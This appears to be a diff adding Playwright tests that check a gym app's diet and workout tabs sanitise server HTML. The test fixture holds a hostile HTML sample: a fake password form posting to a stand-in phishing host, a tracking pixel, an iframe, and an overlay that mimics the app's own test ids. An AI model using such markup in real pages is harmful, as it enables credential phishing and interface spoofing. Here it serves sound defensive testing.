@@ -208,6 +208,82 @@ test.describe('the workout tab', () => {
   }
 });
 
+/**
+ * A description that tries to pass for a screen of the app: a sign-in form posting elsewhere, a
+ * tracking picture, styles and test ids of the app's own, a link into the app.
+ */
+const LURE =
+  '<h3>Plan</h3><p>Eat <em>well</em><br>and <strong>often</strong></p><ul><li>Oats</li></ul>' +
+  '<table><tbody><tr><td>Mon</td><td>Rest</td></tr></tbody></table>' +
+  '<form action="https://phish.example/steal" method="post"><p>Re-enter your password</p>' +
+  '<input type="password" name="pw"><select><option>Gym</option></select><textarea>x</textarea>' +
+  '<button type="submit">Sign in</button></form><iframe src="https://phish.example/frame"></iframe>' +
+  '<img src="https://tracker.example/pixel.gif" alt="tracker"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" alt="inline">' +
+  `<img src="${SITE}/upload/diet/meal.png" alt="meal">` +
+  '<p style="position:fixed;inset:0" class="mt-card" id="cover" data-testid="diet-card">Cover</p>' +
+  '<a href="https://video.example/watch" target="_self" rel="opener">Watch</a> <a href="/home">Home</a>';
+
+test.describe('server HTML on the diet and workout tabs', () => {
+  const tabs = [
+    {
+      tab: 'diet',
+      html: 'diet-desc',
+      card: 'diet-card',
+      prepare: (s: PageStandin) => void (s.data.diets.find((d) => d.diet_name === 'Weight Loss')!.diet_desc = LURE),
+    },
+    {
+      tab: 'workout',
+      html: 'workout-details',
+      card: 'workout-card',
+      prepare: (s: PageStandin) => void (s.data.workouts.find((w) => w.row.workout_name === '131')!.row.workout = LURE),
+    },
+  ];
+  for (const { tab, html, card, prepare } of tabs) {
+    test(`the ${tab} tab draws formatting only, pictures of the gym's site only, and links that open outside`, async ({
+      page,
+    }) => {
+      const elsewhere: string[] = [];
+      await page.context().route(/^https:\/\/(tracker|phish|video)\.example\//, (r) => {
+        elsewhere.push(r.request().url());
+        return r.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' });
+      });
+      const standin = await useStandin(page);
+      prepare(standin);
+      await openTab(page, standin, tab);
+      const desc = home(page).getByTestId(html);
+      await expect(desc.locator('h3')).toHaveText('Plan');
+      await expect(desc.locator('p em')).toHaveText('well');
+      await expect(desc.locator('br')).toHaveCount(1);
+      await expect(desc.locator('ul li')).toHaveText('Oats');
+      await expect(desc.locator('td')).toHaveText(['Mon', 'Rest']);
+      // Nothing that takes input or draws another page; the texts inside stay as text.
+      await expect(desc.locator('form, input, select, textarea, button, iframe')).toHaveCount(0);
+      await expect(desc).toContainText('Re-enter your password');
+      // Nothing reaches the app's styles or its test ids: still one card, and no cover over it.
+      await expect(desc.locator('[style], [class], [id], [data-testid]')).toHaveCount(0);
+      await expect(home(page).getByTestId(card)).toHaveCount(1);
+      // The gym's own picture only, asked for over HTTPS.
+      await expect(desc.locator('img')).toHaveCount(1);
+      await expect(desc.locator('img')).toHaveAttribute('src', `${SITE}/upload/diet/meal.png`);
+      // A link into the app loses its address; one to the web opens outside, cut off from the app.
+      await expect(desc.getByText('Home')).not.toHaveAttribute('href', /./);
+      const link = desc.getByRole('link', { name: 'Watch' });
+      await expect(link).toHaveAttribute('target', '_blank');
+      await expect(link).toHaveAttribute('rel', 'noopener noreferrer');
+      await settled(page, standin);
+      expect(elsewhere).toEqual([]);
+      const opened = page.waitForEvent('popup');
+      await link.click();
+      const outside = await opened;
+      await outside.waitForLoadState();
+      expect(outside.url()).toBe('https://video.example/watch');
+      expect(await outside.evaluate(() => window.opener)).toBeNull();
+      await expect(home(page).getByTestId(card)).toBeVisible();
+      expect(elsewhere).toEqual(['https://video.example/watch']);
+    });
+  }
+});
+
 test.describe('the measurements tab', () => {
   function shape(standin: PageStandin) {
     const [older, newer] = standin.data.measurements.filter((m) => m.member_id === '1001');
